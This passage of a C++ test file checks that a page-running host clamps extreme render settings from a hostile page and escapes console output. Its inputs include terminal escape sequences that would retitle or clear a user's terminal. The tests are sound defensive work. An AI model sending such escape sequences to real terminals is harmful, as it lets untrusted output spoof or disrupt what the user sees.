// afterwards a new canvas still draws and reads back the pixels asked for.
TEST_F(HostilePageTest, RenderDefaultsFromAPageAreClamped) {
  std::ofstream(base + "/game/index.html") << R"(<html><body><script>
    ['setDefaultSuperSampling', 'setDefaultMultiSampling', 'setDefaultRenderQuality'].forEach(function(name) {
      ext.VREK_APP.makeCall(name, 1e9);
    });
    ext.VREK_APP.makeCall('setTextCacheSize', -1);
    var c = document.createElement('canvas'); c.width = 10; c.height = 10;
    var g = c.getContext('2d'); g.fillStyle = '#ff0000'; g.fillRect(0, 0, 10, 10);
    g.beginPath(); g.arc(5, 5, 4, 0, 7); g.fill();
    // Read at the supersampled resolution: a few pixels for one, never
    // more than the canvas holds.
    var d = g.getImageData(5, 5, 1, 1).data;
    console.log('pixel ' + (d.length <= 400 ? 'bounded' : d.length) + ' ' + d[0] + ',' + d[1] + ',' + d[3]);
    ext.VREK_APP.makeCall('setDefaultRenderQuality', 1e-9);
    var c2 = document.createElement('canvas'); c2.width = 10; c2.height = 10;
    var g2 = c2.getContext('2d'); g2.beginPath(); g2.arc(5, 5, 1e6, 0, 7); g2.fill();
    console.log('huge arc drawn');
  </script></body></html>)";
  const std::string output = run(base + "/game");
  EXPECT_NE(output.find("pixel bounded 255,0,255"), std::string::npos) << output;
  EXPECT_NE(output.find("huge arc drawn"), std::string::npos) << output;
}

// Console output that reaches a terminal has its control characters
// escaped: a page can neither set the terminal's title nor clear it.
TEST_F(HostilePageTest, ConsoleOutputCannotDriveTheTerminal) {
  std::ofstream(base + "/game/index.html")
      << "<html><body><script>console.log('title \\x1b]0;owned\\x07 clear \\x1b[2J\\x1b[H end');"
         "console.error('error \\x1b[31m red \\u009b2J');"
         "throw new Error('thrown \\x1b]0;owned\\x07');</script></body></html>";
  int terminal = -1;
  const pid_t child = forkpty(&terminal, nullptr, nullptr, nullptr);
  ASSERT_GE(child, 0);
  if (child == 0) {
    if (chdir(base.c_str()) != 0) _exit(126);
    setenv("HOME", (base + "/home").c_str(), 1);
    setenv("XDG_DATA_HOME", (base + "/data").c_str(), 1);
    setenv("TMPDIR", (base + "/tmp").c_str(), 1);
    execl(VREK_HOST_PROGRAM, VREK_HOST_PROGRAM, "run", (base + "/game").c_str(), "--frames", "3", "--app-id",
          "hostile", static_cast<char*>(nullptr));
    _exit(127);
  }
  std::string output;
  char buffer[4096];
  // The terminal's side reads EIO once the host has gone.
  for (ssize_t count; (count = read(terminal, buffer, sizeof(buffer))) > 0;) output.append(buffer, count);
  close(terminal);
  int status = 0;
  waitpid(child, &status, 0);
  EXPECT_NE(output.find("title \\x1B]0;owned\\x07 clear \\x1B[2J\\x1B[H end"), std::string::npos) << output;
  EXPECT_NE(output.find("error \\x1B[31m red \\u009B2J"), std::string::npos) << output;
  EXPECT_EQ(output.find('\x1b'), std::string::npos) << output;
  EXPECT_EQ(output.find('\x07'), std::string::npos) << output;
}

}  // namespace
